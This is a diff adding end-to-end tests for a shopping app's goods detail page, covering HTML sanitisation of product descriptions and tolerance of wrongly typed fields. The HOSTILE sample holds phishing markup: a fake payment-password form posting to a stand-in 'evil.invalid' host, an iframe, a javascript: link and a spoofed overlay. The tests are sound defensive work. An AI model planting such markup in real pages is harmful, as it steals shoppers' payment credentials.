@@ -1,0 +1,95 @@
+import { test, expect, type Backend } from './fixtures'
+
+/** The goods detail answer of the stand-in, for a test to change. */
+const DETAIL = '/app/app/product/queryById'
+const PLAIN = 102
+
+async function detailOf(
+  backend: Backend,
+  id: number,
+): Promise<{ code: number; msg: string; data: { product: Record<string, unknown> } }> {
+  const r = await backend.request.get(`${DETAIL}?userId=0&productId=${id}`)
+  return r.json()
+}
+
+async function answerDetailWith(backend: Backend, product: Record<string, unknown>) {
+  const body = await detailOf(backend, PLAIN)
+  await backend.rule(DETAIL, { raw: { body: { ...body, data: { product: { ...body.data.product, ...product } } } } })
+}
+
+const HOSTILE = [
+  '<style>.orv-titlebar{background:rgb(255,0,0)!important}</style>',
+  '<div class="van-overlay" style="position:fixed;inset:0;z-index:9999;background:#fff">假的支付页</div>',
+  '<form action="https://evil.invalid/steal"><input name="pw" placeholder="请输入支付密码"><button>确定</button></form>',
+  '<iframe src="https://evil.invalid/"></iframe>',
+  '<a href="javascript:alert(1)">脚本链接</a> <a href="https://farm.example/story">农场故事</a>',
+  '<p style="color:#333;font-size:28rpx">当季鲜果，产地直发。</p>',
+  '<table><tr><td>产地</td><td>江西赣州</td></tr></table><ul><li>冷链包装</li></ul>',
+  '<img src="/static/goods/desc-1.png" alt="果园">',
+].join('')
+
+test('a goods description shows content only: no styles, forms, frames or overlays; links open outside', async ({
+  app,
+  page,
+  backend,
+}) => {
+  await answerDetailWith(backend, { productDescribe: HOSTILE })
+  await app.open(`pages/home/homeDetails?id=${PLAIN}`)
+  const rich = app.top().locator('.rich-text')
+  await expect(rich.getByText('当季鲜果，产地直发。')).toBeVisible()
+  await expect(rich.getByRole('cell', { name: '江西赣州' })).toBeVisible()
+  await expect(rich.getByRole('listitem')).toHaveText('冷链包装')
+  await expect(rich.getByRole('img', { name: '果园' })).toHaveCount(1)
+
+  await expect(
+    page.locator('.rich-text style, .rich-text form, .rich-text input, .rich-text button, .rich-text iframe'),
+  ).toHaveCount(0)
+  const fake = rich.getByText('假的支付页')
+  await expect(fake).toHaveCSS('position', 'static')
+  expect(await fake.getAttribute('class')).toBeNull()
+  // the title bars of this page and of a page above keep their colour
+  await expect(app.top().locator('.orv-titlebar')).not.toHaveCSS('background-color', 'rgb(255, 0, 0)')
+  await page.evaluate(() => (location.hash = '#/pages/user/userAgreement?type=1'))
+  await expect(app.top()).toHaveAttribute('data-route', 'pages/user/userAgreement')
+  await expect(app.top().locator('.orv-titlebar')).not.toHaveCSS('background-color', 'rgb(255, 0, 0)')
+  await page.goBack()
+
+  await expect(rich.getByText('脚本链接')).not.toHaveAttribute('href', /.*/)
+  const farm = rich.getByRole('link', { name: '农场故事' })
+  await expect(farm).toHaveAttribute('target', '_blank')
+  await farm.click()
+  await expect
+    .poll(async () => (await app.simLog()).filter((e) => e.api === 'openURL').map((e) => e.args))
+    .toEqual(['https://farm.example/story'])
+  await expect(app.top()).toHaveAttribute('data-route', 'pages/home/homeDetails')
+})
+
+test.describe('a goods record with fields of wrong types', () => {
+  test.beforeEach(({ page }) => {
+    page.on('pageerror', (e) => {
+      throw new Error(`uncaught on the page: ${e.message}`)
+    })
+  })
+
+  const cases: Array<[string, Record<string, unknown>, string | null]> = [
+    ['specifications not a list', { specifications: { a: 1 } }, '普通装'],
+    ['arguments not a list', { specifications: [{ specificationLabel: '重量', arguments: '5斤装' }] }, '5斤装'],
+    ['specs not a list', { specs: 'none' }, null],
+    ['specAncestors not a text', { specs: [{ specId: 1, specPrice: 9, specAncestors: { x: 1 } }] }, null],
+    ['productImgUrl not a text', { productImgUrl: ['/static/goods/orange-1.png'] }, null],
+    ['evaluateImgUrl not a text', { evaluate: { userName: '小麦', evaluateContent: '好吃', evaluateImgUrl: 7 } }, null],
+  ]
+  for (const [name, fields, gone] of cases) {
+    test(`${name}: that section is empty, the rest of the page works`, async ({ app, page, backend }) => {
+      await answerDetailWith(backend, fields)
+      await app.open(`pages/home/homeDetails?id=${PLAIN}`)
+      // the rest of the arrival step ran: name, price, description, the bottom bar
+      await expect(app.top().getByText('赣南脐橙 当季鲜果')).toBeVisible()
+      await expect(app.top().locator('.rich-text')).toContainText('冷链包装')
+      await app.top().getByRole('button', { name: '加入购物车' }).click()
+      const sheet = page.getByRole('dialog', { name: '选择规格' })
+      await expect(sheet).toBeVisible()
+      if (gone) await expect(sheet.getByRole('button', { name: gone })).toHaveCount(0)
+    })
+  }
+})
